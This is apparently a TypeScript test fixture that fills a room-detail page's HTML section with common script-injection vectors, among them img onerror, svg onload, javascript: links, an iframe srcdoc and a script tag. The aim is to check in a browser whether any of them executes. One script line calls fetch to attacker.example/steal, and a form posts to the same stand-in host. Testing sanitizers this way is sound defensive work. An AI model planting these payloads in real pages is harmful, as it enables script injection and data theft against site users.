/*
 * Builds one detail page whose HTML section is filled with script-bearing markup, so that a
 * browser run can show whether any of it executes. The strings are joined once, placed in a
 * module-level display model, and handed to the room template each time the exported function
 * makes a route. Evidence of a script that ran gathers on the window's `__ran` property.
 */
import { MarketingDirectoryType } from '#/models/marketing_directory_type';
import { PageRoute, type Route } from '#/toolkit/navigator/route';
import type { RouteSettings } from '#/toolkit/navigator/route_settings';
import { RoomDetailTemplate } from '#/widgets/template/marketing_directory/room_detail_template/room_detail_template';
import { RoomDetailTemplateDisplayModel } from '#/widgets/template/marketing_directory/room_detail_template/room_detail_template_display_model';
import { BannerSectionViewDisplayModel } from '#/widgets/template/widgets/banner_section/banner_section_view_display_model';
import { HtmlContentSectionViewDisplayModel } from '#/widgets/template/widgets/html_content_section/html_content_section_view_display_model';
import { InfoSectionViewDisplayModel } from '#/widgets/template/widgets/info_section/info_section_view_display_model';
import { LocationInfoSectionViewDisplayModel } from '#/widgets/template/widgets/location_info_section/location_info_section_view_display_model';
import { RecommendSectionViewDisplayModel } from '#/widgets/template/widgets/recommend_section/recommend_section_view_display_model';

// Each vector would mark the window, open a dialog or call an outside host if it ran.
const mark = (name: string) => `(window.__ran=(window.__ran||[]).concat('${name}'))`;
/**
 * The markers use single quotes so they fit inside double-quoted attributes. If the `img` and
 * `svg` handlers both ran, `__ran` would be `['img', 'svg']`; the iframe assigns a new array
 * instead of appending. Plain text at both ends shows whether harmless content survives around the
 * vectors.
 */
const hostileHtml = [
  '<p>Text before the vectors</p>',
  `<img src="javascript:void 0" onerror="${mark('img')};alert(1)">`,
  `<img src="x" onerror="${mark('img2')}">`,
  `<svg onload="${mark('svg')}"><circle r="4"/></svg>`,
  `<a href="javascript:${mark('link')}">hostile link</a>`,
  `<iframe srcdoc="<script>parent.__ran=['iframe']</script>"></iframe>`,
  `<script>${mark('script')};fetch('https://attacker.example/steal')</script>`,
  '<form action="https://attacker.example/post"><button>hostile form</button></form>',
  '<p>Text after the vectors <a href="https://safe.example/page">safe link</a></p>',
].join('');

/**
 * Created once on import and shared by every route. The item and tag lists are empty, so
 * `section2` is the only part that carries the markup.
 */
const model = new RoomDetailTemplateDisplayModel({
  id: 'hostile',
  marketingDirectoryType: MarketingDirectoryType.room,
  info: InfoSectionViewDisplayModel.roomTemplate({ title: 'Hostile sample', tags: [] }),
  locationInfo: new LocationInfoSectionViewDisplayModel({ items: [] }),
  banner: new BannerSectionViewDisplayModel({}),
  section2: new HtmlContentSectionViewDisplayModel({
    title: 'Hostile HTML',
    htmlContent: hostileHtml,
    isAnchor: true,
    showTitle: true,
  }),
  recommend: new RecommendSectionViewDisplayModel({ items: [] }),
});

/** A detail template whose HTML section carries the common script-injection vectors. */
export function hostileTemplateRoute(settings: RouteSettings): Route {
  // The caller's settings pass through unchanged.
  return new PageRoute({
    settings,
    // The absolute box with zero inset fills its nearest positioned ancestor.
    builder: () => (
      <div style={{ position: 'absolute', inset: 0 }}>
        <RoomDetailTemplate displayModel={model} />
      </div>
    ),
  });
}
